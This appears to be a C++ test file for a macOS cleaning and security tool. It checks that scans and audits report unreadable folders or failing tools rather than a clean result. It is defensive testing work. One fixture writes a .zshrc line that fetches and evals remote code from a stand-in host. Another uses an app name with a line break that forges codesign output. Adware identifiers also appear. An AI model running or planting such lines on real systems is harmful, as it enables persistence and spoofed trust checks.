// Nothing reads clean where it could not look: every scan, finder and
// listing run with the place it must look at unreadable, its tool missing,
// hung or printing garbage with exit status 0. Each answer is an error, a
// "Couldn't check — …" where the finding would have been, or a count of what
// it skipped in the progress slot, and never holds its row's clean texts
// (support/verdict_rows.h). Rows whose place cannot be read are passed over
// as root.
#include <sys/stat.h>

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "support/fixtures.h"
#include "support/verdict_rows.h"

namespace kb {
namespace {

using namespace kb::test;

// ---------------------------------------------------------------------------
// Cleaning: browser data and privacy traces

const std::vector<VerdictRow>& privacyTraces_rows() {
  // Shuts the user out of a fixture folder, as macOS does without Full Disk
  // Access.
  static const auto lock = [](const std::filesystem::path& dir) {
    std::filesystem::permissions(dir, std::filesystem::perms::none);
  };
  const auto readable_chrome = [](Fixture& f) {
    f.home.file("Library/Application Support/Google/Chrome/Default/Preferences", "{}");
    f.home.file("Library/Application Support/Google/Chrome/Default/History", "h");
  };
  // clang-format off
  static const std::vector<VerdictRow> r = {
      {"Safari's folder is shut", "privacy_traces", "", "~/Library/Safari",
       [readable_chrome](Fixture& f, std::string&) {
         readable_chrome(f);
         f.home.file("Library/Safari/History.db", "x");
         lock(f.home / "Library/Safari");
       },
       {R"("categories":[])"}, {Mode::unreadable}},
      {"Chrome's profiles folder is shut", "privacy_traces", "", "~/Library/Application Support/Google/Chrome",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Application Support/Google/Chrome/Default/History", "h");
         lock(f.home / "Library/Application Support/Google/Chrome");
       },
       {R"("categories":[])"}, {Mode::unreadable}},
      {"Safari's cache folder is shut", "scan_privacy", "", "~/Library/Caches/com.apple.Safari",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Caches/com.apple.WebKit.WebContent/a", "123");
         f.home.file("Library/Caches/com.apple.Safari/b", "12345");
         lock(f.home / "Library/Caches/com.apple.Safari");
       },
       {R"("categories":[])"}, {Mode::unreadable}},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, PrivacyTraces) { run_rows(privacyTraces_rows()); }

// ---------------------------------------------------------------------------
// Finders: Mail attachments

const std::vector<VerdictRow>& mailAttachments_rows() {
  static const auto lock = [](const std::filesystem::path& dir) {
    std::filesystem::permissions(dir, std::filesystem::perms::none);
  };
  // clang-format off
  static const std::vector<VerdictRow> r = {
      {"the Mail folder is shut", "mail_attachments", "", "~/Library/Mail",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Mail/V10/acct/Attachments/1/a.pdf", std::string(1 << 20, 'a'));
         lock(f.home / "Library/Mail");
       },
       {R"("files":[])"}, {Mode::unreadable}},
      {"an account's folder is shut", "mail_attachments", "", "~/Library/Mail/V10/acct",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Mail/V10/acct/Attachments/1/a.pdf", std::string(1 << 20, 'a'));
         f.home.dir("Library/Mail/V9");
         lock(f.home / "Library/Mail/V10/acct");
       },
       {R"("skipped_note":null)"}, {Mode::unreadable}, "", true},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, MailAttachments) { run_rows(mailAttachments_rows()); }

// ---------------------------------------------------------------------------
// Finders: duplicates, large and old files, the space map

// A folder of the home made unreadable, and the arguments naming `start`.
void walks_shut(Fixture& f, std::string& args, const char* start, const char* shut_rel) {
  f.home.file(std::string(start) + "/a.bin", "same");
  f.home.file(std::string(start) + "/b.bin", "same");
  f.home.file(std::string(shut_rel) + "/c.bin", "same");
  fs::permissions(f.home.path() / shut_rel, fs::perms::none);
  args = R"({"path":")" + (f.home.path() / start).string() + R"("})";
}

const std::vector<VerdictRow>& finderWalks_rows() {
  const std::vector<Mode> unreadable = {Mode::unreadable};
  // clang-format off
  static const std::vector<VerdictRow> r = {
    {"the folder asked for cannot be listed", "find_duplicates", "", "the folder",
     [](Fixture& f, std::string& args) { walks_shut(f, args, "Shut", "Shut"); }, {"[]"}, unreadable},
    {"a folder below cannot be listed", "find_duplicates", "", "a folder below",
     [](Fixture& f, std::string& args) { walks_shut(f, args, "Open", "Open/Shut"); }, {R"("skipped_note":null)"}, unreadable,
     "", true},
    {"a file cannot be opened", "find_duplicates", "", "a file",
     [](Fixture& f, std::string& args) {
       walks_shut(f, args, "Open", "Open/Shut");
       fs::permissions(f.home.path() / "Open/Shut", fs::perms::owner_all);
       fs::permissions(f.home.path() / "Open/b.bin", fs::perms::none);
     }, {R"("skipped_note":null)"}, unreadable, "", true},
    {"every personal folder cannot be listed", "scan_personal_duplicates", "", "the personal folders",
     [](Fixture& f, std::string&) {
       for (const char* d : {"Desktop", "Pictures"}) {
         f.home.file(std::string(d) + "/a.bin", "same");
         fs::permissions(f.home.path() / d, fs::perms::none);
       }
     }, {R"("groups":[])"}, unreadable},
    {"the folder asked for cannot be listed", "scan_folder", "", "the folder",
     [](Fixture& f, std::string& args) { walks_shut(f, args, "Shut", "Shut"); }, {R"("file_count":0)"}, unreadable},
    {"a folder below cannot be listed", "scan_folder", "", "a folder below",
     [](Fixture& f, std::string& args) { walks_shut(f, args, "Open", "Open/Shut"); }, {R"("skipped_note":null)"}, unreadable,
     "", true},
    {"a file's metadata cannot be read", "scan_folder", "", "a file",
     [](Fixture& f, std::string& args) {
       walks_shut(f, args, "Open", "Open/Listed");
       // Listed, but its entries cannot be looked up.
       fs::permissions(f.home.path() / "Open/Listed", fs::perms::owner_read);
     }, {R"("skipped_note":null)"}, unreadable, "", true},
    {"the folder asked for cannot be listed", "folder_sizes", "", "the folder",
     [](Fixture& f, std::string& args) { walks_shut(f, args, "Shut", "Shut"); }, {R"("entries":[])"}, unreadable},
    {"a child's metadata cannot be read", "folder_sizes", "", "a file",
     [](Fixture& f, std::string& args) {
       walks_shut(f, args, "Listed", "Listed/Inner");
       fs::permissions(f.home.path() / "Listed/Inner", fs::perms::owner_all);
       fs::permissions(f.home.path() / "Listed", fs::perms::owner_read);
     }, {R"("skipped_note":null)"}, unreadable, "", true},
    {"a personal folder kept private without Full Disk Access", "folder_sizes", R"({"path":""})", "~/Documents",
     [](Fixture& f, std::string&) {
       f.home.file("Documents/a.bin", "same");
       f.home.file("Projects/b.bin", "same");
     }, {R"("size":0,"is_dir":true,"unread_folders":0)", R"("skipped_note":null)"}, unreadable, "", true},
    {"every personal folder cannot be listed, each named", "scan_personal_duplicates", "", "the personal folders",
     [](Fixture& f, std::string&) {
       for (const char* d : {"Desktop", "Documents", "Downloads", "Movies", "Music", "Pictures"}) {
         f.home.file(std::string(d) + "/a.bin", "same");
         fs::permissions(f.home.path() / d, fs::perms::none);
       }
     }, {R"("groups":[])", "~/Desktop \u2014"}, unreadable},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, FinderWalks) { run_rows(finderWalks_rows()); }

// ---------------------------------------------------------------------------
// Finders: the storage overview

// The storage overview with the location of `key` (at `rel` in the home)
// shut: that row reads as not measured, never as its clean hint, and the
// rest of the used space is not passed off as the system's.
VerdictRow storage_shut(const char* key, const char* hint, const char* rel) {
  return {key,
          "storage_breakdown",
          "",
          rel,
          [rel](Fixture& f, std::string&) {
            f.tools.add("osascript", "1\n");
            for (const char* d :
                 {"Documents", "Downloads", "Pictures", "Music", "Library/Mail", "Library/Caches", ".Trash"}) {
              f.home.file(std::string(d) + "/a.bin", "12345");
            }
            fs::permissions(f.home.path() / rel, fs::perms::none);
          },
          {std::string(R"(","hint":")") + hint + "\"", "macOS/Windows, snapshots & data not in the folders above"},
          {Mode::unreadable}};
}

TEST(CouldntRead, StorageBreakdown) {
  // clang-format off
  run_rows({
      storage_shut("caches", "Regenerable caches \u2014 safe to clear", "Library/Caches"),
      storage_shut("mail", "Mail's local storage", "Library/Mail"),
      storage_shut("downloads", "Find big & old downloads", "Downloads"),
      storage_shut("documents", "Explore what's taking space", "Documents"),
      storage_shut("photos", "Find duplicate & look-alike photos", "Pictures"),
      storage_shut("music", "Explore your music library", "Music"),
      storage_shut("trash", "Empty the Trash to reclaim this", ".Trash"),
  });
  // clang-format on
}

// ---------------------------------------------------------------------------
// Finders: look-alike images

// A 16 x 12 grey ramp as a 24-bit BMP, which the finder decodes itself.
std::string ramp_bmp() {
  const std::uint32_t w = 16, h = 12, row = w * 3;  // a multiple of 4: no padding
  std::string b = "BM";
  auto u32 = [&](std::uint32_t v) {
    for (int i = 0; i < 4; ++i) b += static_cast<char>(v >> (8 * i));
  };
  auto u16 = [&](std::uint32_t v) {
    b += static_cast<char>(v);
    b += static_cast<char>(v >> 8);
  };
  u32(54 + row * h), u32(0), u32(54);
  u32(40), u32(w), u32(h), u16(1), u16(24), u32(0), u32(row * h), u32(2835), u32(2835), u32(0), u32(0);
  for (std::uint32_t y = 0; y < h; ++y)
    for (std::uint32_t x = 0; x < row; ++x) b += static_cast<char>(x * 5);
  return b;
}

// Two HEIC photos under Photos (which sips must convert), with a picture
// and its copy beside them when asked; the arguments name the folder.
void heic_photos(Fixture& f, std::string& args, bool with_pair) {
  f.home.file("Photos/IMG_1.HEIC", "heic");
  f.home.file("Photos/2024/IMG_2.heic", "heic");
  if (with_pair) {
    f.home.file("Photos/ramp.bmp", ramp_bmp());
    f.home.file("Photos/2024/ramp.bmp", ramp_bmp());
  }
  args = R"({"path":")" + (f.home / "Photos").string() + R"("})";
}

const std::vector<VerdictRow>& lookAlikes_rows() {
  // clang-format off
  static const std::vector<VerdictRow> r = {
      {"HEIC photos only", "find_similar_images", "", "sips",
       [](Fixture& f, std::string& args) { heic_photos(f, args, false); },
       {"ok []"}, {std::begin(kOnceModes), std::end(kOnceModes)}, "", true},
      {"HEIC photos beside a look-alike pair", "find_similar_images", "", "sips",
       [](Fixture& f, std::string& args) { heic_photos(f, args, true); },
       {R"("skipped":0)"}, {std::begin(kOnceModes), std::end(kOnceModes)}, "", true},
      {"HEIC photos in Pictures", "scan_personal_similar", "", "sips",
       [](Fixture& f, std::string&) { f.home.file("Pictures/IMG_1.HEIC", "heic"); },
       {R"("groups":[])"}, {std::begin(kOnceModes), std::end(kOnceModes)}, "", true},
      {"the folder asked for cannot be listed", "find_similar_images", "", "Photos",
       [](Fixture& f, std::string& args) {
         heic_photos(f, args, true);
         fs::permissions(f.home / "Photos", fs::perms::none);
       },
       {"ok []"}, {Mode::unreadable}, "", true},
      {"a folder below cannot be listed", "find_similar_images", "", "Photos/Locked",
       [](Fixture& f, std::string& args) {
         f.home.file("Photos/ramp.bmp", ramp_bmp());
         f.home.file("Photos/2024/ramp.bmp", ramp_bmp());
         f.home.file("Photos/Locked/ramp.bmp", ramp_bmp());
         fs::permissions(f.home / "Photos/Locked", fs::perms::none);
         args = R"({"path":")" + (f.home / "Photos").string() + R"("})";
       },
       {R"("skipped":0)"}, {Mode::unreadable}, "", true},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, LookAlikes) { run_rows(lookAlikes_rows()); }

// ---------------------------------------------------------------------------
// Cleaning: developer junk, the cleanup categories, the Trash's settings, Reveal in Finder

// A node_modules of 11 MiB below the home folder, which the real find and
// du list; the mounted volumes' folder is empty.
void project_junk(Fixture& f, std::string&) {
  f.root.dir("/Volumes");
  f.home.file("proj/node_modules/blob", std::string(11 << 20, 'x'));
}

// A cache of Library/Caches, then that folder made unreadable.
void locked_caches(Fixture& f, std::string&) {
  f.home.file("Library/Caches/com.example.app/blob", "cache");
  ::chmod((f.home / "Library/Caches").c_str(), 0);
}

// An app container's cache, then the containers' folder made unreadable.
void locked_containers(Fixture& f, std::string&) {
  f.home.file("Library/Containers/com.example.app/Data/Library/Caches/blob", "cache");
  ::chmod((f.home / "Library/Containers").c_str(), 0);
}

// An app container whose Data folder is shut, beside a readable cache.
void locked_container_data(Fixture& f, std::string&) {
  f.home.file("Library/Containers/com.example.app/Data/Library/Caches/blob", "cache");
  ::chmod((f.home / "Library/Containers/com.example.app/Data").c_str(), 0);
}

// An Electron app's folder in Application Support, shut.
void locked_electron_app(Fixture& f, std::string&) {
  f.home.file("Library/Application Support/Chat/Cache/blob", "cache");
  ::chmod((f.home / "Library/Application Support/Chat").c_str(), 0);
}

// A project folder shut to the search, holding 11 MiB of build junk.
void locked_project(Fixture& f, std::string& args) {
  project_junk(f, args);
  ::chmod((f.home / "proj").c_str(), 0);
}

const std::vector<VerdictRow>& cleaningScans_rows() {
  // clang-format off
  static const std::vector<VerdictRow> r = {
      {"build junk searched", "scan_dev_junk", "", "find", project_junk, {"ok []"},
       {std::begin(kOnceModes), std::end(kOnceModes)}},
      {"build junk measured", "scan_dev_junk", "", "du", project_junk, {"ok []"},
       {std::begin(kOnceModes), std::end(kOnceModes)}},
      // Read as the user can: a category of other caches still answers.
      {"application caches", "scan_cleanup", "", "~/Library/Caches", locked_caches, {R"("categories":[])"},
       {Mode::unreadable}},
      {"caches inside app containers", "scan_cleanup", "", "~/Library/Containers", locked_containers,
       {R"("categories":[])"}, {Mode::unreadable}},
      {"caches inside a shut app container", "scan_cleanup", "", "~/Library/Containers/com.example.app/Data",
       locked_container_data, {R"("categories":[])"}, {Mode::unreadable}},
      {"caches of a shut Electron app", "scan_cleanup", "", "~/Library/Application Support/Chat",
       locked_electron_app, {R"("categories":[])"}, {Mode::unreadable}},
      {"user caches shut, logs readable", "scan_system_junk", "", "~/Library/Caches",
       [](Fixture& f, std::string& args) {
         f.home.file("Library/Logs/a.log", "log");
         locked_caches(f, args);
       },
       {R"("size":0,"count":0,"files":[])"}, {Mode::unreadable}},
      {"logs shut, no caches", "scan_system_junk", "", "~/Library/Logs",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Logs/a.log", "log");
         ::chmod((f.home / "Library/Logs").c_str(), 0);
       },
       {R"("size":0,"count":0,"files":[])"}, {Mode::unreadable}},
      {"a folder shut deeper in a browser cache", "scan_privacy", "", "~/Library/Caches/Firefox/Profiles/x",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Caches/Firefox/Profiles/x/cache2/blob", "12345");
         ::chmod((f.home / "Library/Caches/Firefox/Profiles/x").c_str(), 0);
       },
       {R"("categories":[])"}, {Mode::unreadable}},
      {"a shut project", "scan_dev_junk", "", "~/proj", locked_project, {"ok []"}, {Mode::unreadable}},
      // du answered with a blank line, and with its format cut in a line.
      {"build junk measured, nothing said", "scan_dev_junk", "", "du", project_junk, {"ok []"}, {Mode::garbage},
       "", false, "\n"},
      {"build junk measured, cut", "scan_dev_junk", "", "du", project_junk, {"ok []"}, {Mode::garbage}, "", false,
       "11264\t/Users/a/pro"},
      {"the Trash's items, ~/.Trash shut", "trash_items", "", "~/.Trash",
       [](Fixture& f, std::string&) {
         f.root.dir("/Volumes");
         f.home.file(".Trash/old.txt", "12345");
         ::chmod((f.home / ".Trash").c_str(), 0);
       },
       {"ok []"}, {Mode::unreadable}},
      // tmutil prints its heading also when there are no snapshots.
      {"local snapshots, an empty listing", "reclaimable_summary", "", "tmutil",
       [](Fixture& f, std::string&) { f.tools.add("osascript", "0\n"); }, {R"("snapshots_note":null)"},
       {Mode::garbage}, "", false, "\n"},
      {"local snapshots, cut in a line", "reclaimable_summary", "", "tmutil",
       [](Fixture& f, std::string&) { f.tools.add("osascript", "0\n"); }, {R"("snapshots_note":null)"},
       {Mode::garbage}, "", false, "Snapshots for disk /:\ncom.apple.TimeMachine.2024-01-01-0930"},
      {"the weekly check's switch", "weekly_check_status", "", "~/Library/LaunchAgents",
       [](Fixture& f, std::string&) {
         f.home.file("Library/LaunchAgents/com.keelbrix.weeklycheck.plist", "ours");
         ::chmod((f.home / "Library/LaunchAgents").c_str(), 0);
       },
       {"ok false", "ok true"}, {Mode::unreadable}},
      {"Reveal in Finder", "reveal_path", R"({"path":"/x"})", "open", [](Fixture&, std::string&) {}, {"ok null"},
       {Mode::missing, Mode::hangs}},
      // The written value reads back as junk.
      {"automatic emptying of the Trash", "set_auto_empty_trash", R"({"enable":true})", "defaults",
       [](Fixture&, std::string&) {}, {"macOS will now remove items from the Trash after 30 days."},
       {std::begin(kOnceModes), std::end(kOnceModes)}},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, CleaningScans) { run_rows(cleaningScans_rows()); }

// ---------------------------------------------------------------------------
// Protection

const std::vector<VerdictRow>& protection_rows() {
  // clang-format off
  static const std::vector<VerdictRow> r = {
      // codesign's report repeats the path: one holding a line break could
      // forge its lines, so the signature of such an app cannot be read.
      {"an app whose name holds a line break", "app_trust", "", "the app's name",
       [](Fixture& f, std::string&) {
         f.root.file("/Applications/Editor\nAuthority=Developer ID Application: X.app/Contents/Info.plist",
                     "<plist><dict><key>CFBundleIdentifier</key><string>com.example.editor</string></dict></plist>");
         f.tools.add_script("codesign", "printf 'Executable=%s\\nFormat=app bundle\\nSignature=adhoc\\n' \"$3\" >&2");
       },
       {"ok []", "Signed without a recognized developer certificate", "Not code-signed at all"}, {Mode::unreadable}},
      // A folder an audit lists, shut: never an empty one.
      {"~/Applications is shut", "app_trust", "", "~/Applications",
       [](Fixture& f, std::string&) {
         f.root.file("/Applications/One.app/Contents/Info.plist", "<plist/>");
         f.home.file("Applications/Mine.app/Contents/Info.plist", "<plist/>");
         f.tools.add("codesign", "Authority=Developer ID Application: Example (ABCDE12345)\n");
         fs::permissions(f.home / "Applications", fs::perms::none);
       },
       {"ok []"}, {Mode::unreadable}},
      {"~/Library/LaunchAgents is shut", "persistence_audit", "", "~/Library/LaunchAgents",
       [](Fixture& f, std::string&) {
         f.home.file("Library/LaunchAgents/com.example.a.plist", "<plist/>");
         f.root.dir("/Library/LaunchDaemons");
         fs::permissions(f.home / "Library/LaunchAgents", fs::perms::none);
       },
       {"ok []"}, {Mode::unreadable}},
      {"~/Downloads is shut", "recent_downloads", "", "~/Downloads",
       [](Fixture& f, std::string&) {
         f.home.file("Downloads/a.dmg", "x");
         fs::permissions(f.home / "Downloads", fs::perms::none);
       },
       {"ok []"}, {Mode::unreadable}},
      {"~/Desktop is shut", "quarantine_scan", "", "~/Desktop",
       [](Fixture& f, std::string&) {
         f.home.file("Downloads/a.txt", "x");
         f.home.file("Desktop/b.command", "x");
         f.tools.add("xattr", "");
         fs::permissions(f.home / "Desktop", fs::perms::none);
       },
       {"ok []"}, {Mode::unreadable}},
      // tmutil runs once a call; its absence means there are no snapshots.
      {"Time Machine's local snapshots", "reclaimable_summary", "", "tmutil",
       [](Fixture& f, std::string&) { f.tools.add("osascript", "0\n"); },
       {R"("snapshots_note":null)"}, {Mode::hangs, Mode::garbage}},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, Protection) { run_rows(protection_rows()); }

// The audits that list folders of their own: each place there but shut is
// said, or the audit fails when it was the only one there.
const std::vector<VerdictRow>& protectionPlaces_rows() {
  static const auto lock = [](const std::filesystem::path& dir) {
    std::filesystem::permissions(dir, std::filesystem::perms::none);
  };
  const std::vector<Mode> unreadable = {Mode::unreadable};
  // clang-format off
  static const std::vector<VerdictRow> r = {
      {"an adware agent in a shut LaunchAgents folder", "scan_threats", "", "~/Library/LaunchAgents",
       [](Fixture& f, std::string&) {
         f.root.file("/Applications/Notes.app/Contents/Info.plist", "<plist/>");
         f.home.file("Library/LaunchAgents/com.adload.update.plist", "<plist/>");
         lock(f.home / "Library/LaunchAgents");
       },
       {"ok []"}, unreadable},
      {"an adware app whose bundle is shut", "scan_threats", "", "the app's Info.plist",
       [](Fixture& f, std::string&) {
         f.root.file("/Applications/Helper.app/Contents/Info.plist",
                     "<plist><dict><key>CFBundleIdentifier</key><string>com.pirrit.agent</string></dict></plist>");
         lock(f.root.at("/Applications/Helper.app"));
       },
       {"ok []"}, unreadable},
      {"a shut browser profile", "browser_extensions", "", "Chrome's Default profile",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Application Support/Google/Chrome/Default/Extensions/abc/1.0/manifest.json",
                     R"({"name":"Spy","permissions":["cookies","nativeMessaging"]})");
         f.home.file("Library/Application Support/Vivaldi/Default/Extensions/def/1.0/manifest.json",
                     R"({"name":"Fine"})");
         lock(f.home / "Library/Application Support/Google/Chrome/Default");
       },
       {"ok []"}, unreadable},
      {"an extension's folder is shut", "browser_extensions", "", "the extension's folder",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Application Support/Google/Chrome/Default/Extensions/abc/1.0/manifest.json",
                     R"({"name":"Spy","permissions":["cookies","nativeMessaging"]})");
         lock(f.home / "Library/Application Support/Google/Chrome/Default/Extensions/abc");
       },
       {"ok []"}, unreadable},
      {"the privacy database's folder is shut", "granted_permissions", "", "~/Library/Application Support/com.apple.TCC",
       [](Fixture& f, std::string&) {
         f.home.file("Library/Application Support/com.apple.TCC/TCC.db", "rows");
         lock(f.home / "Library/Application Support/com.apple.TCC");
       },
       {"ok []"}, unreadable},
      {"the Applications folder is shut", "app_permissions", "", "/Applications",
       [](Fixture& f, std::string&) {
         f.root.file("/Applications/Cam.app/Contents/Info.plist", "NSCameraUsageDescription");
         lock(f.root.at("/Applications"));
       },
       {"ok []"}, unreadable},
      {"an odd folder in a shut Application Support", "script_persistence", "", "~/Library/Application Support",
       [](Fixture& f, std::string&) {
         f.tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
         f.home.dir("Library/Application Support/xkcd7zqwrtplmnbvcxz9");
         lock(f.home / "Library/Application Support");
       },
       {"ok []"}, unreadable},
      {"a shut ~/.zshrc", "script_persistence", "", "~/.zshrc",
       [](Fixture& f, std::string&) {
         f.tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
         lock(f.home.file(".zshrc", "eval \"$(curl -fsSL https://x.example/env)\"\n"));
       },
       {"ok []"}, unreadable},
      {"Chrome's search engine in a shut profile", "integrity_audit", "", "Chrome's Default profile",
       [](Fixture& f, std::string&) {
         f.tools.add("security", "", 1, "SecTrustSettingsCopyCertificates: No Trust Settings were found.\n");
         f.home.file("Library/Application Support/Google/Chrome/Default/Preferences",
                     R"({"default_search_provider_data":{"template_url_data":{"short_name":"SearchBaron"}}})");
         lock(f.home / "Library/Application Support/Google/Chrome/Default");
       },
       {"SearchBaron"}, unreadable},
      {"a shut hosts file", "adblock_status", "", "/etc/hosts",
       [](Fixture& f, std::string&) { lock(f.root.file("/etc/hosts", "127.0.0.1 localhost\n")); },
       {"\"enabled\":false"}, unreadable},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, ProtectionPlaces) { run_rows(protectionPlaces_rows()); }

// ---------------------------------------------------------------------------
// System items

// A backup whose Info.plist is a binary property list: only plutil can read
// its device name and date.
void binary_backup(Fixture& f, std::string&) {
  f.home.file("Library/Application Support/MobileSync/Backup/b/Info.plist",
              std::string("bplist00\xd1\x01\x02", 11) + std::string(40, '\0'));
}

// An app in each Applications folder, then the personal one shut.
void shut_personal_apps(Fixture& f, std::string&) {
  f.root.file("/Applications/Sys.app/Contents/Info.plist", "<plist/>");
  f.home.file("Applications/Mine.app/Contents/Info.plist", "<plist/>");
  ::chmod((f.home / "Applications").c_str(), 0);
}

// An app with a cache of its own, then the caches' folder shut.
void shut_app_caches(Fixture& f, std::string& args) {
  const auto app = f.root.file("/Applications/Notes.app/Contents/Info.plist", "<plist/>").parent_path().parent_path();
  f.home.file("Library/Caches/com.example.notes/db", "cache");
  ::chmod((f.home / "Library/Caches").c_str(), 0);
  args = R"({"appPath":")" + app.string() + R"(","bundleId":"com.example.notes","name":"Notes"})";
}

// An app whose resources are shut: its size would be short without a word.
void shut_bundle_resources(Fixture& f, std::string&) {
  f.root.file("/Applications/Sys.app/Contents/Info.plist", "<plist/>");
  f.root.file("/Applications/Sys.app/Contents/Resources/big.bin", std::string(4000, 'x'));
  f.tools.add("mdls", "(null)");
  ::chmod(f.root.at("/Applications/Sys.app/Contents/Resources").c_str(), 0);
}

// An app and its support folder, then a folder inside each shut: the sizes
// to be freed would be short without a word.
void shut_inside_leftovers(Fixture& f, std::string& args) {
  const auto app = f.root.file("/Applications/Notes.app/Contents/Resources/big.bin", std::string(4000, 'x'))
                       .parent_path()
                       .parent_path()
                       .parent_path();
  f.home.file("Library/Application Support/Notes/db/data", "notes");
  ::chmod((app / "Contents/Resources").c_str(), 0);
  ::chmod((f.home / "Library/Application Support/Notes/db").c_str(), 0);
  args = R"({"appPath":")" + app.string() + R"(","bundleId":"com.example.notes","name":"Notes"})";
}

// Support files of an app that is gone, then their folder shut.
void shut_preferences(Fixture& f, std::string&) {
  f.home.file("Library/Preferences/org.gone.app.plist", "gone");
  ::chmod((f.home / "Library/Preferences").c_str(), 0);
}

// An installed app's support files, then its Applications folder shut: its
// files would read as orphans.
void shut_applications(Fixture& f, std::string&) {
  f.root.file("/Applications/Tool.app/Contents/Info.plist",
              "<plist><dict><key>CFBundleIdentifier</key><string>com.vendor.tool</string></dict></plist>");
  f.home.file("Library/Preferences/com.vendor.tool.plist", "mine");
  ::chmod(f.root.at("/Applications").c_str(), 0);
}

// A launch agent the job list shows loaded, then the agents' folder shut.
void shut_agents(Fixture& f, std::string&) {
  f.home.file("Library/LaunchAgents/com.example.sync.plist", "<plist/>");
  f.tools.add("launchctl", "PID\tStatus\tLabel\n12\t0\tcom.example.sync\n");
  f.tools.add("osascript", "login items:\nitem: Mail\nend of login items\n");
  ::chmod((f.home / "Library/LaunchAgents").c_str(), 0);
}

// A backup, then the backups' folder shut.
void shut_backups(Fixture& f, std::string& args) {
  binary_backup(f, args);
  ::chmod((f.home / "Library/Application Support/MobileSync/Backup").c_str(), 0);
}

const std::vector<VerdictRow>& systemItems_rows() {
  const std::vector<Mode> shut = {Mode::unreadable};
  // clang-format off
  static const std::vector<VerdictRow> r = {
      {"an iOS backup's device and date", "list_ios_backups", "", "plutil", binary_backup,
       {"garbage", "\"last_backup\":\"\""}},
      // Any printable line of plutil is not a date.
      {"an iOS backup's date from a name", "list_ios_backups", "", "plutil", binary_backup,
       {"\"last_backup\":\"Tuesday\"", "\"last_backup\":\"\""}, {Mode::garbage}, "", false, "Tuesday\n"},
      {"the iOS backups", "list_ios_backups", "", "~/Library/Application Support/MobileSync/Backup", shut_backups,
       {"ok []"}, shut},
      {"the apps of ~/Applications", "list_apps", "", "~/Applications", shut_personal_apps, {}, shut, "", true},
      {"an app's files in its caches", "app_leftovers", "", "~/Library/Caches", shut_app_caches, {}, shut},
      {"the whole size of an app", "list_apps", "", "/Applications/Sys.app/Contents/Resources", shut_bundle_resources,
       {}, shut, "", true},
      {"the whole size of an app and its support folder", "app_leftovers", "", "Notes.app/Contents/Resources",
       shut_inside_leftovers, {}, shut},
      {"orphans in the preferences", "find_orphans", "", "~/Library/Preferences", shut_preferences, {"ok []"}, shut},
      {"the apps that claim support files", "find_orphans", "", "/Applications", shut_applications,
       {"com.vendor.tool.plist"}, shut},
      {"which startup items are on", "startup_entries", "", "~/Library/LaunchAgents", shut_agents,
       {"ok ["}, shut},
      {"the startup items the report lists", "list_startup_items", "", "~/Library/LaunchAgents", shut_agents,
       {"ok ["}, shut},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, SystemItems) { run_rows(systemItems_rows()); }

// ---------------------------------------------------------------------------
// Performance

// Lines shaped like ps's rows whose fields are no process's: an id of 0, a
// CPU share or a size that is not a number. The first line stands for the
// column heading that the short-name listings print.
const std::string kAlmostAListing = "0 0 0 x\n0 0 0 x\n12 n/a 1024 y\n13 1.0 lots z\n";

// The memory tools of a Mac with plenty of free memory and no swap.
void healthy_memory(Fixture& f, std::string&) {
  f.tools.add_script("sysctl",
                     "case \"$2\" in\nhw.memsize) echo 17179869184 ;;\nhw.pagesize) echo 16384 ;;\n"
                     "vm.swapusage) echo 'total = 0.00M  used = 0.00M  free = 0.00M  (encrypted)' ;;\nesac");
  f.tools.add("vm_stat",
              "Mach Virtual Memory Statistics: (page size of 16384 bytes)\n"
              "Pages free: 500000.\nPages inactive: 100000.\nPages speculative: 1000.\n");
}

void healthy_figures(Fixture& f, std::string&) {
  f.tools.add("top", "CPU usage: 5.0% user, 5.0% sys, 90.0% idle\nPhysMem: 8G used (1G wired), 8G unused.\n");
  f.tools.add("sysctl", "17179869184\n");
}

const std::vector<VerdictRow>& performance_rows() {
  // clang-format off
  static const std::vector<VerdictRow> r = {
      {"the activity monitor's listing", "system_monitor", "", "ps", healthy_figures, {"\"procs\":"},
       {Mode::garbage}, "", false, kAlmostAListing},
      {"the focus list", "focus_state", "", "ps", healthy_figures, {"\"apps\":"}, {Mode::garbage}, "", false,
       kAlmostAListing},
      {"the busiest processes", "top_processes", "", "ps", healthy_figures, {"\"cpu\":", "\"mem\":"},
       {Mode::garbage}, "", false, kAlmostAListing},
      // vm_stat cut within a count, and with its counts in words: no "High"
      // (nor "Normal") from a page count it never gave.
      {"memory pressure", "memory_status", "", "vm_stat", healthy_memory, {"\"High\"", "\"Normal\""},
       {Mode::garbage}, "", false, "Mach Virtual Memory Statistics: (page size of 16384 bytes)\nPages free:  12"},
      {"memory pressure", "memory_status", "", "vm_stat", healthy_memory, {"\"High\"", "\"Normal\""},
       {Mode::garbage}, "", false,
       "Mach Virtual Memory Statistics: (page size of 16384 bytes)\nPages free: few.\nPages inactive: some.\n"
       "Pages speculative: none.\n"},
      // A boot time cut short: no uptime counted from a number the tool
      // never gave.
      {"the uptime", "uptime_info", "", "sysctl", [](Fixture&, std::string&) {}, {"\"days\""}, {Mode::garbage}, "",
       false, "{ sec = 17000"},
      {"the health score's memory factor", "health_score", "", "vm_stat",
       [](Fixture& f, std::string& a) {
         healthy_memory(f, a);
         f.tools.add("launchctl", "PID\tStatus\tLabel\n");
         f.tools.add("osascript", "");
       },
       {"Excellent", "\"Normal", "\"High"}, {Mode::garbage}, "", false,
       "Mach Virtual Memory Statistics: (page size of 16384 bytes)\nPages free:  12"},
  };
  // clang-format on
  return r;
}

TEST(CouldntRead, Performance) { run_rows(performance_rows()); }

}  // namespace
}  // namespace kb
